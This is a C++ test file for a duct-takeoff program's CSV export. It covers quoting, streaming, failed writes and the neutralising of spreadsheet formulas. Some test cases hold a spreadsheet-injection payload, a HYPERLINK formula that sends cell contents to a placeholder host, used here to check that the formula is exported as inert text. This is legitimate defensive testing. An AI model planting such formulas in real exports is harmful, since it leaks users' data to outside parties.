#include "files/csv_export.h"

#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <csignal>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <sstream>
#include <streambuf>
#include <string>
#include <vector>

#include "common/json.h"
#include "support/run_process.h"
#include "support/temp_dir.h"
#include "takeoff/commit.h"
#include "takeoff/records.h"

namespace sarvik {
namespace {

namespace fs = std::filesystem;
using test::read_file;
using test::TempDir;
using test::write_file;

const std::string kHeading =
    "\xEF\xBB\xBF#,Type,Dimensions (mm),Area (m²),Gauge,Thk (mm),Net Weight (kg),Gross Weight (kg)\r\n";

// The table as the window shows it after a rebuild in inches and one Duplicate Row.
std::vector<TableRow> displayed_table() {
    RowStore store;
    store.put("id_1", committed("Straight Duct", "Inch", "AHU-02",
                                {{"Width", "20"}, {"Height", "12"}, {"Length", "48"}}));
    store.put("id_2", committed("End Cap", "mm", "A,B", {{"Width", "333.3"}, {"Height", "1000"}}));
    store.put("id_3",
              committed("Round Duct", "mm", "Ström \"Nord\"", {{"Diameter", "300"}, {"Length", "1000"}}));
    auto table = build_results_table(store, default_gauge_schedule(), "Low Pressure", "Inch", "15");
    EXPECT_TRUE(table.ok());
    std::vector<TableRow> rows = table.ok() ? table->rows : std::vector<TableRow>{};
    auto appended = build_appended_row(*store.find("id_1"), "id_4", default_gauge_schedule(), "Low Pressure",
                                       "15", rows.size());
    EXPECT_TRUE(appended.ok());
    if (appended.ok()) {
        rows.push_back(*appended);
    }
    return rows;
}

TableRow row_of(std::array<std::string, 8> cells) {
    return TableRow{"id_x", false, std::move(cells)};
}

TEST(CsvText, WritesTheTableAsDisplayed) {
    EXPECT_EQ(csv_text({}), kHeading);
    EXPECT_EQ(csv_text(displayed_table()),
              kHeading +
                  ",Unit: AHU-02,SUBTOTALS >>,1.920,,,10.83,12.45\r\n"
                  "1,Straight Duct,W=20.0 | H=12.0 | L=48.0,1.920,24,0.7,10.83,12.45\r\n"
                  ",\"Unit: A,B\",SUBTOTALS >>,0.333,,,2.29,2.63\r\n"
                  "2,End Cap,W=13.33 | H=40.0,0.333,22,0.8,2.29,2.63\r\n"
                  ",\"Unit: Ström \"\"Nord\"\"\",SUBTOTALS >>,0.942,,,4.17,4.79\r\n"
                  "3,Round Duct,Ø 12.0 | L=40.0,0.942,26,0.5,4.17,4.79\r\n"
                  "7,Straight Duct,500.0 | 300.0 | 1200.0,1.920,24,0.7,10.83,12.45\r\n");
}

TEST(CsvText, QuotesOnlyWhatNeedsIt) {
    struct Case {
        std::string cell;
        std::string field;
    };
    for (const Case& c : {
             Case{"", ""},
             Case{" leading and trailing ", " leading and trailing "},
             Case{"a,b", "\"a,b\""},
             Case{"say \"hi\"", "\"say \"\"hi\"\"\""},
             Case{"\"", "\"\"\"\""},
             Case{"two\nlines", "\"two\nlines\""},
             Case{"cr\ronly", "\"cr\ronly\""},
             Case{"semi;colon 'single'", "semi;colon 'single'"},
             Case{"Küche Ø 🏭", "Küche Ø 🏭"},
             // Longer fields are read eight bytes at a time, the last eight overlapping: the character
             // found in any place.
             Case{"W=500.0 | H=300.0 | L=1200.0", "W=500.0 | H=300.0 | L=1200.0"},
             Case{"0123456,", "\"0123456,\""},
             Case{"01234567,", "\"01234567,\""},
             Case{"0123456789,bcd", "\"0123456789,bcd\""},
             Case{"0123456789abcdef\n", "\"0123456789abcdef\n\""},
             Case{"0123456789abcdef\"x", "\"0123456789abcdef\"\"x\""},
             Case{"\r123456789abcdefg", "\"'\r123456789abcdefg\""},
         }) {
        std::string text = csv_text({row_of({c.cell, "T", "", "", "", "", "", c.cell})});
        EXPECT_EQ(text, kHeading + c.field + ",T,,,,,," + c.field + "\r\n") << c.cell;
    }
}

// Cells that a spreadsheet would run as a formula are written behind an apostrophe; numbers, negative
// ones included, and every other cell stay as they were.
TEST(CsvText, GuardsCellsThatASpreadsheetWouldRun) {
    struct Case {
        std::string cell;
        std::string field;
    };
    for (const Case& c : {
             Case{"=1+2", "'=1+2"},
             Case{"=HYPERLINK(\"http://evil.invalid/?\"&A1,\"24\")",
                  "\"'=HYPERLINK(\"\"http://evil.invalid/?\"\"&A1,\"\"24\"\")\""},
             Case{"+A1", "'+A1"},
             Case{"-2+3", "'-2+3"},
             Case{"-", "'-"},
             Case{"@SUM(A1:A9)", "'@SUM(A1:A9)"},
             Case{"\t=1", "'\t=1"},
             Case{"\r=1", "\"'\r=1\""},
             Case{"-12.50", "-12.50"},
             Case{"-0.7", "-0.7"},
             Case{"+3", "+3"},
             Case{"-1e-3", "-1e-3"},
             Case{"-.5", "-.5"},
             Case{"24", "24"},
             Case{"a=b", "a=b"},
             Case{"Unit: =x", "Unit: =x"},
             Case{"'quoted", "'quoted"},
         }) {
        std::string text = csv_text({row_of({"1", c.cell, "", "", c.cell, "", "", ""})});
        EXPECT_EQ(text, kHeading + "1," + c.field + ",,," + c.field + ",,,\r\n") << c.cell;
    }
}

// A job of more than a hundred kilobytes of CSV, tags with commas and quotes among them.
RowStore large_store() {
    RowStore store;
    const char* tags[] = {"AHU-01", "A,B", "Ström \"Nord\"", "=1+2", "AHU-01"};
    for (int i = 0; i < 1500; ++i) {
        std::string w = std::to_string(100 + i % 700) + (i % 3 == 0 ? ".5" : "");
        store.put("id_" + std::to_string(i),
                  i % 4 == 0
                      ? committed("Round Duct", "Inch", tags[i % 5], {{"Diameter", w}, {"Length", "40"}})
                      : committed("Straight Duct", "mm", tags[(i / 7) % 5],
                                  {{"Width", w}, {"Height", "300"}, {"Length", "1200"}}));
    }
    return store;
}

// A stream that takes nothing: its first write fails.
class RefusingBuffer : public std::streambuf {
protected:
    int_type overflow(int_type) override { return traits_type::eof(); }
};

// The rows written as they are produced, in blocks to a stream or into one text, give the bytes of the
// table's CSV; a stream that fails ends the writing.
TEST(CsvText, RowsWrittenAsTheyComeGiveTheTablesText) {
    for (const RowStore& store : {RowStore{}, large_store()}) {
        auto table = build_results_table(store, default_gauge_schedule(), "Low Pressure", "Inch", "15");
        ASSERT_TRUE(table.ok()) << table.error();
        const std::string expected = csv_text(table->rows);

        auto rows = ResultsRows::open(store, default_gauge_schedule(), "Low Pressure", "Inch", "15");
        ASSERT_TRUE(rows.ok()) << rows.error();
        std::ostringstream out;
        write_csv(*rows, out);
        EXPECT_EQ(out.str(), expected);

        auto again = ResultsRows::open(store, default_gauge_schedule(), "Low Pressure", "Inch", "15");
        ASSERT_TRUE(again.ok());
        EXPECT_EQ(csv_text(*again), expected);
    }
    EXPECT_GT(csv_text(build_results_table(large_store(), default_gauge_schedule(), "Low Pressure", "mm", "")
                           .value()
                           .rows)
                  .size(),
              1u << 16);  // more than one block

    RowStore store = large_store();
    auto rows = ResultsRows::open(store, default_gauge_schedule(), "Low Pressure", "mm", "15");
    ASSERT_TRUE(rows.ok());
    RefusingBuffer refusing;
    std::ostream out(&refusing);
    write_csv(*rows, out);
    EXPECT_TRUE(out.bad());
    TableRow row;
    EXPECT_TRUE(rows->next(row));  // the writing stopped at the first failed block
}

// The standard output of a program (looked up along PATH, no shell) that must succeed.
std::string output_of(const std::vector<std::string>& argv) {
    test::ProcessResult r = test::run_tool(argv);
    EXPECT_EQ(r.status, 0) << argv[0] << ": " << r.err;
    return r.out;
}

// Reads a CSV file with Python's csv module and returns its rows as a JSON list of lists.
std::string python_reading(const TempDir& dir, const fs::path& csv) {
    fs::path script = dir / "read_csv.py";
    write_file(script,
               "import csv, json, sys\n"
               "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
               "    print(json.dumps(list(csv.reader(f))))\n");
    return output_of({"python3", script.string(), csv.string()});
}

TEST(CsvExport, SpreadsheetReadersGetEveryCellWhole) {
    std::vector<TableRow> rows = displayed_table();
    rows.push_back(row_of({"8", "a,b", "say \"hi\"", "two\r\nlines", "", " x ", "\"", "Ø"}));
    TempDir dir;
    fs::path path = dir / "Sarvik Report.csv";
    ASSERT_TRUE(export_csv(path, rows).ok());
    EXPECT_EQ(read_file(path), csv_text(rows));

    auto read_back = parse_json(python_reading(dir, path));
    ASSERT_TRUE(read_back.ok()) << read_back.error();
    const Value::Array& lines = read_back->as_array();
    ASSERT_EQ(lines.size(), rows.size() + 1);
    for (std::size_t c = 0; c < TABLE_HEADINGS.size(); ++c) {
        EXPECT_EQ(lines[0].as_array().at(c).as_string(), TABLE_HEADINGS[c]);
    }
    for (std::size_t r = 0; r < rows.size(); ++r) {
        const Value::Array& cells = lines[r + 1].as_array();
        ASSERT_EQ(cells.size(), 8u) << "line " << r + 2;
        for (std::size_t c = 0; c < 8; ++c) {
            EXPECT_EQ(cells[c].as_string(), rows[r].cells[c]) << "line " << r + 2 << ", field " << c + 1;
        }
    }
}

// Opens a CSV file in LibreOffice Calc with its default import, saves it as flat OpenDocument and returns,
// as JSON, each cell's value type, formula (empty for none) and shown text.
std::string calc_reading(const TempDir& dir, const fs::path& csv) {
    output_of({"soffice", "--headless", "-env:UserInstallation=file://" + (dir / "profile").string(),
               "--convert-to", "fods", "--outdir", dir.path().string(), csv.string()});
    fs::path script = dir / "read_fods.py";
    write_file(script,
               "import json, sys, xml.etree.ElementTree as ET\n"
               "T = '{urn:oasis:names:tc:opendocument:xmlns:table:1.0}'\n"
               "O = '{urn:oasis:names:tc:opendocument:xmlns:office:1.0}'\n"
               "P = '{urn:oasis:names:tc:opendocument:xmlns:text:1.0}p'\n"
               "rows = []\n"
               "for row in ET.parse(sys.argv[1]).iter(T + 'table-row'):\n"
               "    rows.append([[c.get(O + 'value-type', ''), c.get(T + 'formula', ''),\n"
               "                  '\\n'.join(''.join(p.itertext()) for p in c.iter(P))]\n"
               "                 for c in row.findall(T + 'table-cell')])\n"
               "print(json.dumps(rows))\n");
    fs::path fods = csv;
    fods.replace_extension(".fods");
    return output_of({"python3", script.string(), fods.string()});
}

// The gauge of a schedule and the field names of a project file are free text: in Calc they arrive as
// text, never as a live formula, while the numbers stay numbers.
TEST(CsvExport, CalcImportsFormulaLikeCellsAsText) {
    const std::vector<std::string> texts = {"=HYPERLINK(\"http://evil.invalid/?\"&A1,\"24\")", "=1+2", "+A1",
                                            "@SUM(A1:A2)", "-2+3"};
    std::vector<TableRow> rows;
    for (const std::string& t : texts) {
        rows.push_back(row_of({"1", "Straight Duct", t, "-12.50", t, "0.7", "3.25", "-3.74"}));
    }
    TempDir dir;
    fs::path path = dir / "report.csv";
    ASSERT_TRUE(export_csv(path, rows).ok());
    auto read_back = parse_json(calc_reading(dir, path));
    ASSERT_TRUE(read_back.ok()) << read_back.error();
    const Value::Array& lines = read_back->as_array();
    ASSERT_GE(lines.size(), rows.size() + 1);
    for (std::size_t r = 0; r < rows.size(); ++r) {
        const Value::Array& cells = lines[r + 1].as_array();
        ASSERT_GE(cells.size(), 8u);
        for (std::size_t c : {2u, 4u}) {
            const Value::Array& cell = cells[c].as_array();
            EXPECT_EQ(cell[0].as_string(), "string") << texts[r];
            EXPECT_EQ(cell[1].as_string(), "") << texts[r];
            EXPECT_EQ(cell[2].as_string(), "'" + texts[r]);
        }
        for (std::size_t c : {3u, 7u}) {
            EXPECT_EQ(cells[c].as_array()[0].as_string(), "float") << rows[r].cells[c];
        }
    }
}

std::vector<std::string> folder_entries(const fs::path& dir) {
    std::vector<std::string> names;
    for (const auto& e : fs::directory_iterator(dir)) {
        names.push_back(e.path().filename().string());
    }
    std::sort(names.begin(), names.end());
    return names;
}

// Runs `fn` in a child process and returns the text it hands back, so limits and a change of user stay
// out of the test process.
std::string in_child(const std::function<std::string()>& fn) {
    int fds[2];
    if (::pipe(fds) != 0) {
        return "pipe failed";
    }
    pid_t pid = ::fork();
    if (pid == 0) {
        ::close(fds[0]);
        std::string out = fn();
        ssize_t ignored = ::write(fds[1], out.data(), out.size());
        (void)ignored;
        ::_exit(0);
    }
    ::close(fds[1]);
    std::string out;
    char buf[512];
    for (ssize_t n; (n = ::read(fds[0], buf, sizeof buf)) > 0;) {
        out.append(buf, static_cast<std::size_t>(n));
    }
    ::close(fds[0]);
    int status = 0;
    ::waitpid(pid, &status, 0);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    return out;
}

std::string export_error(const fs::path& path) {
    auto r = export_csv(path, displayed_table());
    return r.ok() ? "exported" : r.error();
}

TEST(CsvExport, AFailedExportLeavesEverythingAsItWas) {
    TempDir dir;
    write_file(dir / "plain.txt", "not a folder");
    fs::create_directory(dir / "report.csv");
    write_file(dir / "report.csv" / "inside", "kept");

    EXPECT_EQ(export_error(dir / "plain.txt" / "out.csv"),
              "cannot create a file in " + (dir / "plain.txt").string() + ": Not a directory");
    EXPECT_EQ(export_error(dir / "report.csv"),
              "cannot replace " + (dir / "report.csv").string() + ": Is a directory");

    EXPECT_EQ(read_file(dir / "plain.txt"), "not a folder");
    EXPECT_EQ(folder_entries(dir / "report.csv"), std::vector<std::string>{"inside"});
    EXPECT_EQ(folder_entries(dir.path()), (std::vector<std::string>{"plain.txt", "report.csv"}));
}

TEST(CsvExport, AFolderWithoutWritePermissionIsReported) {
    TempDir dir;
    fs::path folder = dir / "read-only";
    fs::create_directory(folder);
    write_file(folder / "report.csv", "old report");
    ASSERT_EQ(::chmod(dir.path().c_str(), 0755), 0);
    ASSERT_EQ(::chmod(folder.c_str(), 0555), 0);

    // Permission bits do not stop root, so as root the export runs as the unprivileged user "nobody".
    std::string error = in_child([&] {
        if (::geteuid() == 0 && (::setgid(65534) != 0 || ::setuid(65534) != 0)) {
            return std::string("cannot drop root");
        }
        return export_error(folder / "report.csv");
    });
    EXPECT_EQ(error, "cannot create a file in " + folder.string() + ": Permission denied");
    EXPECT_EQ(read_file(folder / "report.csv"), "old report");
    EXPECT_EQ(folder_entries(folder), std::vector<std::string>{"report.csv"});
}

TEST(CsvExport, AWriteThatRunsOutOfRoomLeavesTheOldFile) {
    TempDir dir;
    fs::path path = dir / "report.csv";
    write_file(path, "old report");
    // A file size limit makes the write fail part way, as a full disk would.
    std::string error = in_child([&] {
        std::signal(SIGXFSZ, SIG_IGN);
        rlimit limit{100, 100};
        if (::setrlimit(RLIMIT_FSIZE, &limit) != 0) {
            return std::string("cannot set the limit");
        }
        return export_error(path);
    });
    EXPECT_EQ(error, "cannot write " + path.string() + ": File too large");
    EXPECT_EQ(read_file(path), "old report");
    EXPECT_EQ(folder_entries(dir.path()), std::vector<std::string>{"report.csv"});
}

}  // namespace
}  // namespace sarvik
